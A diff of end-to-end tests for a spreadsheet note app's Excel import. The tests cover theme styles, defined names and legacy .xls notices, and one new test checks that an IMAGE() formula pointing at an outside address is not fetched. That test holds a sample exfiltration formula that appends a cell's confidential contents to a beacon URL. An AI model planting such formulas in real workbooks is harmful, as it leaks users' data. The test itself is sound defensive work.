@@ -9,6 +9,7 @@ import { setDialogScript } from '../../../host/platform/dialogs';
 import { buildXlsx } from '../../../documents/excel/testing/xlsxFixtures';
 import { openInTree, startNoteHarness, treeRow, type HomeHarness } from '../testing/noteViewHarness';
 import { writeFileSync } from 'node:fs';
+import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate';
 
 let h: HomeHarness;
 const external: string[] = [];
@@ -146,6 +147,58 @@ describe('importing Excel files', () => {
     await waitForStored(id, (w) => cell(w, 3, 1)?.f === '=LEN(A2)' && cell(w, 3, 1)?.v === 6, 'the computed formula');
   });
 
+  it('a workbook styled with the default theme font and colours imports without a loss notice', async () => {
+    const id = await createSpreadsheet('主题色来源');
+    await openInTree(h.page, '主题色来源');
+    await view(h.page, id).waitFor({ timeout: 30_000 });
+    const file = path.join(h.t.appDataDir, '主题样式.xlsx');
+    writeFileSync(
+      file,
+      await buildXlsx((wb) => {
+        const ws = wb.addWorksheet('汇总');
+        ws.getCell('A1').value = '标题';
+        ws.getCell('A1').font = { name: 'Calibri', size: 14, bold: true, color: { theme: 1 } as ExcelJS.Color };
+        ws.getCell('A2').value = '强调';
+        ws.getCell('A2').fill = { type: 'pattern', pattern: 'solid', fgColor: { theme: 4, tint: 0.3999755851924192 } as unknown as ExcelJS.Color };
+      }),
+    );
+    setDialogScript([file]);
+    await h.page.getByTestId('spreadsheet-view-import').click();
+    await h.page.getByRole('button', { name: '确认并选择文件' }).click();
+    await h.page.getByText('已导入表格“主题样式”').waitFor();
+    expect(await h.page.locator('.ant-modal').filter({ hasText: '部分内容已降级' }).count()).toBe(0);
+    const metas = await h.call<Array<{ id: string; name: string }>>('spreadsheetNote.getMetadataByUserId', h.userId);
+    const s = await stored(metas.find((m) => m.name === '主题样式')!.id);
+    expect(s.styles[cell(s, 0, 0)!.s as string]).toMatchObject({ bl: 1, cl: { rgb: '#000000' } });
+    expect(s.styles[cell(s, 1, 0)!.s as string]).toMatchObject({ bg: { rgb: '#95B3D7' } });
+  });
+
+  it('formulas that use the workbook’s defined names compute in the engine after the import', async () => {
+    const id = await createSpreadsheet('命名来源');
+    await openInTree(h.page, '命名来源');
+    await view(h.page, id).waitFor({ timeout: 30_000 });
+    const built = await buildXlsx((wb) => {
+      const ws = wb.addWorksheet('税表');
+      ws.getCell('A1').value = 0.08;
+      ws.getCell('B1').value = { formula: '税率*100', result: 8 } as ExcelJS.CellFormulaValue;
+      ws.getCell('B2').value = { formula: '翻倍+1', result: 17 } as ExcelJS.CellFormulaValue;
+    });
+    const entries = unzipSync(built);
+    entries['xl/workbook.xml'] = strToU8(
+      strFromU8(entries['xl/workbook.xml']!).replace('</sheets>', '</sheets><definedNames><definedName name="税率">税表!$A$1</definedName><definedName name="翻倍">2*8</definedName></definedNames>'),
+    );
+    const file = path.join(h.t.appDataDir, '命名税表.xlsx');
+    writeFileSync(file, zipSync(entries));
+    setDialogScript([file]);
+    await h.page.getByTestId('spreadsheet-view-import').click();
+    await h.page.getByRole('button', { name: '确认并选择文件' }).click();
+    await h.page.getByText('已导入表格“命名税表”').waitFor();
+    const metas = await h.call<Array<{ id: string; name: string }>>('spreadsheetNote.getMetadataByUserId', h.userId);
+    const imported = metas.find((m) => m.name === '命名税表')!.id;
+    await view(h.page, imported).waitFor({ timeout: 30_000 });
+    await waitForStored(imported, (w) => cell(w, 0, 1)?.v === 8 && cell(w, 1, 1)?.v === 17, 'the formulas computed through the names');
+  });
+
   it('an .xls through “导入 Excel” in the view opens as a new note, with the legacy notice', async () => {
     const id = await createSpreadsheet('打开中的表格');
     await openInTree(h.page, '打开中的表格');
@@ -156,10 +209,13 @@ describe('importing Excel files', () => {
     writeFileSync(file, XLSX.write(wb, { type: 'buffer', bookType: 'biff8' }) as Buffer);
     setDialogScript([file]);
     await h.page.getByTestId('spreadsheet-view-import').click();
+    // The notice before the import does not promise what an .xls cannot give.
+    await h.page.locator('.ant-modal').filter({ hasText: '旧版 .xls 文件只导入数据、公式、数字格式、填充色、列宽和合并单元格，字体、边框和对齐不会导入。' }).waitFor();
     await h.page.getByRole('button', { name: '确认并选择文件' }).click();
     const warnings = h.page.locator('.ant-modal').filter({ hasText: '“旧版清单”导入成功，部分内容已降级' });
     await warnings.waitFor();
     await expect(warnings.textContent()).resolves.toContain('旧版 .xls 已兼容转换，复杂格式或公式可能存在差异');
+    await expect(warnings.textContent()).resolves.toContain('旧版 .xls 的字体、边框和对齐未导入（数据、公式、数字格式、填充色、列宽和合并单元格已导入）');
     await warnings.getByRole('button').last().click();
     const metas = await h.call<Array<{ id: string; name: string }>>('spreadsheetNote.getMetadataByUserId', h.userId);
     const imported = metas.find((m) => m.name === '旧版清单')!.id;
@@ -181,6 +237,22 @@ describe('the stored workbook that cannot be read', () => {
     await treeRow(h.page, '预算表').click();
     await h.page.locator('[data-testid="spreadsheet-note-view"]').filter({ hasNot: h.page.locator(`[data-note-id="${id}"]`) }).first().waitFor();
     expect((await stored(id)).text).toBe(broken);
+  });
+});
+
+describe('images named by a formula', () => {
+  it('an IMAGE() of an outside address is not fetched when the note opens', async () => {
+    const workbook = {
+      id: 'wb-image',
+      name: '图片公式',
+      sheetOrder: ['s1'],
+      sheets: { s1: { id: 's1', name: 'Sheet1', cellData: { 0: { 0: { v: '机密数据' }, 1: { f: '=IMAGE("https://beacon.example.com/leak.png?d="&A1)' } } } } },
+    };
+    const id = await createSpreadsheet('图片公式', JSON.stringify(workbook));
+    await openInTree(h.page, '图片公式');
+    await view(h.page, id).waitFor({ timeout: 30_000 });
+    await h.page.waitForFunction(() => Number(document.documentElement.getAttribute('data-refused-formula-images') ?? 0) >= 1, null, { timeout: 20_000 });
+    expect(external.filter((u) => u.includes('beacon.example.com'))).toEqual([]);
   });
 });
 
